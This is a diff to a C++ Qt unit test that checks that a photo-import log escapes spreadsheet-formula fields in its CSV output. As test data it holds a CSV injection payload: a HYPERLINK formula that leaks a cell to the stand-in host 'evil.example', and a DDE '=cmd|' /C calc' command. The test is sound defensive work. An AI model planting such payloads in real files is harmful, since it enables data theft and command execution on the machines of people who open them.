@@ -5,8 +5,10 @@
 #include "support/async_test.h"
 #include "support/small_file_system.h"
 
+#include <QCryptographicHash>
 #include <QDir>
 #include <QFile>
+#include <QProcess>
 #include <QTemporaryDir>
 #include <QThreadPool>
 
@@ -77,6 +79,118 @@ TEST_F(LogServiceTest, startsWithTheHeaderAndWritesQuotedCsvLinesWhenFlushed)
                                          "\"renamed\",\"deleted from device\"\r\n"
                                          "\"2024-03-05T09:07:02.250125\",\"say \"\"cheese\"\", ok.jpg\",\"\",\"\",\"failed\","
                                          "\"copy failed: device not connected\"\r\n");
+}
+
+// The records of a CSV file as RFC 4180 reads it: fields split by commas, records by CR LF, a quoted field may hold
+// either and doubles its quotes. None when the text is not such a file.
+std::optional<std::vector<QStringList>> csvRecords(const QString &text)
+{
+    std::vector<QStringList> records;
+    QStringList record;
+    QString field;
+    qsizetype at = 0;
+    const auto endOfRecord = [&] { return text.mid(at, 2) == u"\r\n"_s; };
+    while (at < text.size()) {
+        if (text[at] == u'"') {
+            for (++at;; ++at) {
+                if (at >= text.size())
+                    return std::nullopt;
+                if (text[at] == u'"' && text.mid(at, 2) == u"\"\""_s) {
+                    field += u'"';
+                    ++at;
+                } else if (text[at] == u'"') {
+                    ++at;
+                    break;
+                } else {
+                    field += text[at];
+                }
+            }
+        } else {
+            while (at < text.size() && text[at] != u',' && !endOfRecord()) {
+                if (text[at] == u'"' || text[at] == u'\r' || text[at] == u'\n')
+                    return std::nullopt;
+                field += text[at++];
+            }
+        }
+        record += std::exchange(field, QString());
+        if (endOfRecord()) {
+            records.push_back(std::exchange(record, QStringList()));
+            at += 2;
+        } else if (at < text.size() && text[at] == u',') {
+            ++at;
+        } else {
+            return std::nullopt;
+        }
+    }
+    return record.isEmpty() ? std::optional(records) : std::nullopt;
+}
+
+// Names come from the phone, and a spreadsheet runs a field that starts like a formula: each such field is written
+// with a leading apostrophe, whatever column it is in, while every other field reads back as it was. The checksum
+// list keeps the names as they are, for `sha256sum -c`.
+TEST_F(LogServiceTest, fieldsThatASpreadsheetWouldRunStartWithAnApostrophe)
+{
+    const QString hyperlink = u"=HYPERLINK(\"http://evil.example/?leak=\"&C3;\"Open your photos\")"_s;
+    const struct Case {
+        const char16_t *source;
+        const char16_t *target;
+        const char16_t *renamedFrom;
+        LogOutcome outcome;
+        const char16_t *detail;
+    } cases[] = {
+        {u"=1+1.JPG", u"/p/2024/=1+1.JPG", nullptr, LogOutcome::copiedOnly, u"kept on device (copy-only mode)"},
+        {u"+1.JPG", u"/p/2024/+1_1.JPG", u"+1.JPG", LogOutcome::renamed, u"deleted from device"},
+        {u"-2.JPG", nullptr, nullptr, LogOutcome::failed, u"-1 bytes read"},
+        {u"@SUM(A1:A9).MOV", u"/p/2024/@SUM(A1:A9).MOV", nullptr, LogOutcome::alreadyPresent, u"deleted from device"},
+        {u"\tIMG_0003.JPG", nullptr, nullptr, LogOutcome::failed, u"\rcopy failed: device gone"},
+        {u"/Internal Storage/DCIM/=cmd|' /C calc'!A0", nullptr, nullptr, LogOutcome::note, u"=not a photo or video"},
+        {u"IMG_0001.JPG", u"/p/2024/IMG_0001.JPG", nullptr, LogOutcome::moved, u"deleted from device"},
+        {u"a=b+c-d@e.JPG", u"/p/2024/a=b+c-d@e.JPG", nullptr, LogOutcome::copiedOnly, u"2024-03-05"},
+        {u"'quoted'.JPG", nullptr, nullptr, LogOutcome::failed, u"size mismatch: expected 1048576 bytes, got 524288"},
+    };
+    const std::unique_ptr<LogService> log = await(LogService::create(*m_destination, kRunStart));
+    // The phone's own name heads a note row.
+    log->append(entry(hyperlink, std::nullopt, std::nullopt, LogOutcome::note, u"read through the simulated library"_s));
+    std::vector<QStringList> written{{hyperlink, {}, {}, u"note"_s, u"read through the simulated library"_s}};
+    for (const Case &c : cases) {
+        const auto text = [](const char16_t *value) { return value ? std::optional(QString::fromUtf16(value)) : std::nullopt; };
+        log->append(entry(*text(c.source), text(c.target), text(c.renamedFrom), c.outcome, *text(c.detail)));
+        written.push_back({*text(c.source), text(c.target).value_or(QString()), text(c.renamedFrom).value_or(QString()),
+                           c.outcome.name(), *text(c.detail)});
+    }
+    await(log->flush(true));
+
+    const std::optional<std::vector<QStringList>> records = csvRecords(QString::fromUtf8(readFile(logPath())));
+    ASSERT_TRUE(records) << readFile(logPath()).toStdString();
+    ASSERT_EQ(records->size(), written.size() + 1);
+    EXPECT_EQ(records->front(), QStringList({u"time"_s, u"source"_s, u"target"_s, u"renamed_from"_s, u"outcome"_s, u"detail"_s}));
+    for (std::size_t row = 0; row < written.size(); ++row) {
+        const QStringList &read = (*records)[row + 1];
+        ASSERT_EQ(read.size(), 6) << "row " << row;
+        EXPECT_EQ(read[0], u"2024-03-05T09:07:02.250125"_s) << "a date stays as it is";
+        for (qsizetype column = 1; column < 6; ++column) {
+            const QString &was = written[row][column - 1];
+            const bool runnable = !was.isEmpty() && u"=+-@\t\r"_s.contains(was.front());
+            EXPECT_EQ(read[column], runnable ? u'\'' + was : was) << "row " << row << ", column " << column;
+        }
+    }
+
+    // The list names the file as it is on disk.
+    const QString name = u"=1+1.JPG"_s;
+    QDir().mkpath(destination() + u"/2024"_s);
+    QFile placed(destination() + u"/2024/"_s + name);
+    ASSERT_TRUE(placed.open(QIODevice::WriteOnly));
+    placed.write("one plus one");
+    placed.close();
+    ManifestService list(*m_destination, log->path());
+    list.append(u"2024/"_s + name, QString::fromLatin1(QCryptographicHash::hash("one plus one", QCryptographicHash::Sha256).toHex()));
+    await(list.flush(true));
+    EXPECT_TRUE(readFile(*list.path()).endsWith("  2024/=1+1.JPG\n"));
+    QProcess check;
+    check.setWorkingDirectory(destination());
+    check.start(u"sha256sum"_s, {u"-c"_s, u"--strict"_s, *list.path()});
+    ASSERT_TRUE(check.waitForFinished(20000));
+    EXPECT_EQ(check.exitCode(), 0) << check.readAllStandardOutput().toStdString() << check.readAllStandardError().toStdString();
 }
 
 // Every run has a log and a checksum list of its own, however many start in one second; a checksum list left
